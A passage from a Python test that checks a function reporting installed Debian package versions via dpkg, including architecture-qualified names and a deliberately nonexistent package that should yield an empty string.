        status, _, version = done.stdout.partition("\t")
        return version if done.returncode == 0 and status.endswith(" installed") else ""
    asked = ["dpkg", f"dpkg:{arch}", "coreutils", f"coreutils:{'arm64' if arch != 'arm64' else 'amd64'}",
             "quillgate-no-such-package", "base-files"]
    found = rebuild.installed_versions(asked)
    assert found == {package: alone(package) for package in asked}
    assert found["dpkg"] and found["quillgate-no-such-package"] == "" and found[asked[3]] == ""
